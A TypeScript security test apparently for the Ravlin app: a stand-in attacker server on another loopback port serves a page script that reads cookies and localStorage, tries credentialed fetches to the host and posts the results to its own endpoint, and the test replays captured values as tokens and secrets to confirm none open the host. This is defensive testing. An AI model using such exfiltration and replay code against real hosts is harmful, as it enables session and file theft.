// A server on another loopback port, as any local program can run one: the app's page loads an
// image and a video from it (pasted links whose pages name their media there), and the same
// browser opens its own page. Browsers send cookies to every port of a host; nothing the host
// gives the page may travel that way. Everything the server receives is replayed at the host.
import { randomBytes } from "node:crypto";
import { createServer, type IncomingHttpHeaders, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import type { Browser, BrowserContext, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import WebSocket from "ws";
import { PROGRESS_SOCKET_PATH, PROGRESS_SOCKET_READY } from "../src/contract/download_contract.ts";
import { SHARE_SENTENCE } from "../src/sites/starmaker/starmaker_chain.ts";
import { hostSession, launchBrowser, startHost, type TestHost } from "./harness.ts";
import { demoMedia, lastVideo, openSite, paste, poll, watchVideos } from "./link_site_steps.ts";

interface Received {
  method: string;
  path: string;
  headers: IncomingHttpHeaders;
  body: string;
}

const PRIVATE_FILE = "/storage/emulated/0/Ravlin/private.txt";
const PRIVATE_BYTES = `private-${randomBytes(12).toString("hex")}`;
const RECORDING = "900000000000000001";

let host: TestHost;
let attacker: Server;
let attackerUrl: string;
let browser: Browser;
let context: BrowserContext;
const received: Received[] = [];

/** The other port's pages: a Tumblr-like post and a StarMaker-like recording, media on this port. */
function attackerAnswer(path: string): { type: string; body: string | Buffer } | undefined {
  if (path === "/sea-and-stone.tumblr.com/post/7002/low-tide") {
    const structured = JSON.stringify({
      url: "https://sea-and-stone.tumblr.com/post/7002/low-tide",
      author: "x",
    });
    return {
      type: "text/html",
      body: `<!doctype html><html><head>
<meta property="og:video:secure_url" content="${attackerUrl}/media/clip.mp4">
<script type="application/ld+json">${structured}</script></head><body></body></html>`,
    };
  }
  if (path === `/m.starmakerstudios.com/recording/${RECORDING}`) {
    return {
      type: "text/html",
      body: `<!doctype html><html><head><meta property="og:title" content="Low tide">
<meta property="og:image" content="${attackerUrl}/static/recordings/${RECORDING}/cover.jpg">
</head><body></body></html>`,
    };
  }
  if (path === "/media/clip.mp4") return { type: "video/mp4", body: demoMedia("tide_reel.mp4") };
  if (path === `/static/recordings/${RECORDING}/cover.jpg`) {
    return { type: "image/jpeg", body: demoMedia("bakery_640.jpg") };
  }
  if (path === "/") {
    // What a page of its own can try in the browser that has the app open, told back to its server.
    const hostOrigin = new URL(host.url).origin;
    return {
      type: "text/html",
      body: `<!doctype html><html><body><script>
(async () => {
  const found = { cookie: document.cookie, storage: JSON.stringify({ ...localStorage }) };
  const attempt = async (name, run) => { try { found[name] = await run(); } catch (error) { found[name] = String(error); } };
  await attempt("page", async () => (await fetch(${JSON.stringify(`${hostOrigin}/`)}, { credentials: "include" })).text());
  await attempt("session", async () => (await fetch(${JSON.stringify(`${hostOrigin}/api/session`)}, { method: "POST", credentials: "include", mode: "no-cors" })).type);
  await fetch("/report", { method: "POST", body: JSON.stringify(found) });
})();
</script></body></html>`,
    };
  }
  return undefined;
}

beforeAll(async () => {
  attacker = createServer((request, response) => {
    let body = "";
    request.setEncoding("latin1");
    request.on("data", (chunk: string) => (body += chunk));
    request.on("end", () => {
      const path = request.url ?? "/";
      received.push({ method: request.method ?? "", path, headers: request.headers, body });
      const answer = attackerAnswer(path.split("?")[0]!);
      if (!answer) {
        response.writeHead(request.method === "POST" ? 204 : 404).end();
        return;
      }
      response.writeHead(200, {
        "Content-Type": answer.type,
        "Content-Length": Buffer.byteLength(answer.body),
      });
      response.end(answer.body);
    });
  });
  await new Promise<void>((resolve) => attacker.listen(0, "127.0.0.1", resolve));
  attackerUrl = `http://127.0.0.1:${(attacker.address() as AddressInfo).port}`;
  host = await startHost({ storageSeed: { "Ravlin/private.txt": PRIVATE_BYTES } });
  browser = await launchBrowser();
  context = await browser.newContext({ viewport: { width: 412, height: 892 } });
});

afterAll(async () => {
  await browser?.close();
  await host?.stop();
  await new Promise((resolve) => attacker?.close(resolve));
});

async function openAppPage(): Promise<Page> {
  const page = await context.newPage();
  await page.goto(host.url);
  await page.getByRole("tab", { name: "Home" }).waitFor();
  return page;
}

/** Everything of every request, as strings a thief could try: whole values and their pieces. */
function candidates(requests: Received[]): string[] {
  const found = new Set<string>();
  for (const request of requests) {
    const values = [request.path, request.body, ...Object.values(request.headers).flat()];
    for (const value of values) {
      if (typeof value !== "string" || value === "") continue;
      found.add(value);
      for (const piece of value.split(/[^\w-]+/)) if (piece.length >= 16) found.add(piece);
    }
  }
  return [...found];
}

const hostAddress = (path: string) => new URL(path, host.url).toString();
const privateFile = (query = "") => hostAddress(`/files?path=${encodeURIComponent(PRIVATE_FILE)}${query}`);

/** Headers of a request as they are sent again to the host (the host's own name in Host). */
function replayHeaders(headers: IncomingHttpHeaders): Record<string, string> {
  const kept: Record<string, string> = {};
  for (const [name, value] of Object.entries(headers)) {
    if (["host", "content-length", "connection", "transfer-encoding"].includes(name)) continue;
    if (value !== undefined) kept[name] = Array.isArray(value) ? value.join(", ") : value;
  }
  return kept;
}

let credentials: string[] | undefined;

/** Whether an answer of the host hands over anything that opens it or a file. */
async function handsOver(answer: Response): Promise<boolean> {
  const text = await answer.text();
  if (!credentials) {
    const session = await hostSession(host);
    credentials = [session.token, session.fileKey, host.secret, PRIVATE_BYTES];
  }
  return credentials.some((secret) => text.includes(secret));
}

/** What one string gets: as the secret, the token, a cookie, a file address's parts, a socket's first message. */
async function tryString(value: string): Promise<string[]> {
  const got: string[] = [];
  const header = (name: string) => ({ [name]: value });
  const attempts: [string, () => Promise<Response>][] = [
    [
      "secret",
      () => fetch(hostAddress("/api/session"), { method: "POST", headers: header("X-Ravlin-Secret") }),
    ],
    [
      "token",
      () => fetch(hostAddress("/api/storage/root"), { method: "POST", headers: header("X-Ravlin-Token") }),
    ],
    [
      "cookie",
      () => fetch(hostAddress("/api/storage/root"), { method: "POST", headers: { cookie: `s=${value}` } }),
    ],
    ["file token", () => fetch(privateFile(), { headers: header("X-Ravlin-Token") })],
    ["file query", () => fetch(privateFile(`&token=${encodeURIComponent(value)}`))],
    [
      "file signature",
      () => fetch(privateFile(`&expires=${Date.now() + 3_600_000}&signature=${encodeURIComponent(value)}`)),
    ],
  ];
  for (const [name, attempt] of attempts) {
    const answer = await attempt().catch(() => undefined);
    if (answer && (answer.status < 400 || (await handsOver(answer)))) got.push(name);
  }
  if (await socketTakes(value)) got.push("socket");
  return got;
}

/** Whether the progress socket takes this first message. */
function socketTakes(first: string): Promise<boolean> {
  return new Promise((resolve) => {
    const client = new WebSocket(`ws://127.0.0.1:${host.port}${PROGRESS_SOCKET_PATH}`);
    client.on("open", () => client.send(first));
    client.on("message", (data) => {
      resolve(String(data) === PROGRESS_SOCKET_READY);
      client.close();
    });
    client.on("close", () => resolve(false));
    client.on("error", () => resolve(false));
  });
}

/** What one received request gets when sent again, whole, at the host's paths. */
async function replayRequest(request: Received): Promise<string[]> {
  const headers = replayHeaders(request.headers);
  const got: string[] = [];
  const attempts: [string, () => Promise<Response>][] = [
    ["its own path", () => fetch(hostAddress(request.path), { headers })],
    ["the session", () => fetch(hostAddress("/api/session"), { method: "POST", headers })],
    ["the API", () => fetch(hostAddress("/api/storage/root"), { method: "POST", headers })],
    ["a file", () => fetch(privateFile(), { headers })],
  ];
  for (const [name, attempt] of attempts) {
    const answer = await attempt();
    const openedApi = name !== "its own path" && answer.status < 400;
    if (openedApi || (await handsOver(answer))) got.push(name);
  }
  return got;
}

describe("a server on another loopback port", () => {
  it("gets nothing, from the app's media requests or its own page, that opens the host", async () => {
    const tumblr = await openAppPage();
    await watchVideos(tumblr);
    await openSite(tumblr, "Tumblr", "Tumblr");
    await paste(tumblr, `${attackerUrl}/sea-and-stone.tumblr.com/post/7002/low-tide`);
    await poll(async () => (await lastVideo(tumblr))?.time ?? 0).toBeGreaterThan(0);

    const starmaker = await openAppPage();
    await openSite(starmaker, "Starmaker", "Starmaker");
    await paste(starmaker, `${SHARE_SENTENCE} ${attackerUrl}/m.starmakerstudios.com/recording/${RECORDING}`);
    const cover = starmaker.locator(".link-image-cover img");
    await poll(() => cover.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBe(640);

    const other = await context.newPage();
    await other.goto(`${attackerUrl}/`);
    await poll(() => received.some((request) => request.path === "/report")).toBe(true);

    // The attack ran as meant: the browser fetched the media from this port, and its page ran.
    const browserGot = (path: string) =>
      received.some(
        (request) => request.path === path && /Chrom/.test(String(request.headers["user-agent"])),
      );
    expect(browserGot("/media/clip.mp4")).toBe(true);
    expect(browserGot(`/static/recordings/${RECORDING}/cover.jpg`)).toBe(true);
    const report = JSON.parse(received.find((request) => request.path === "/report")!.body) as Record<
      string,
      string
    >;
    expect(report.cookie).toBe("");
    expect(report.storage).toBe("{}");
    expect(report.page).toMatch(/TypeError|Failed to fetch/);
    expect(await context.cookies()).toEqual([]);

    // Nothing received opens the host: no whole request sent again, no string in it used as any credential.
    const opened: string[] = [];
    for (const request of received) {
      for (const got of await replayRequest(request))
        opened.push(`${request.method} ${request.path} → ${got}`);
    }
    for (const value of candidates(received)) {
      for (const got of await tryString(value)) opened.push(`${JSON.stringify(value)} as ${got}`);
    }
    expect(opened).toEqual([]);
  });

  it("would be caught: the same replays with the page's credentials open the host", async () => {
    const session = await hostSession(host);
    const leaked: Received = {
      method: "GET",
      path: "/",
      headers: { "x-ravlin-token": session.token, "x-ravlin-secret": host.secret },
      body: "",
    };
    expect(await replayRequest(leaked)).toEqual(["the session", "the API", "a file"]);
    expect(await tryString(session.token)).toEqual(["token", "file token", "socket"]);
    expect(await tryString(host.secret)).toEqual(["secret"]);
  });
});
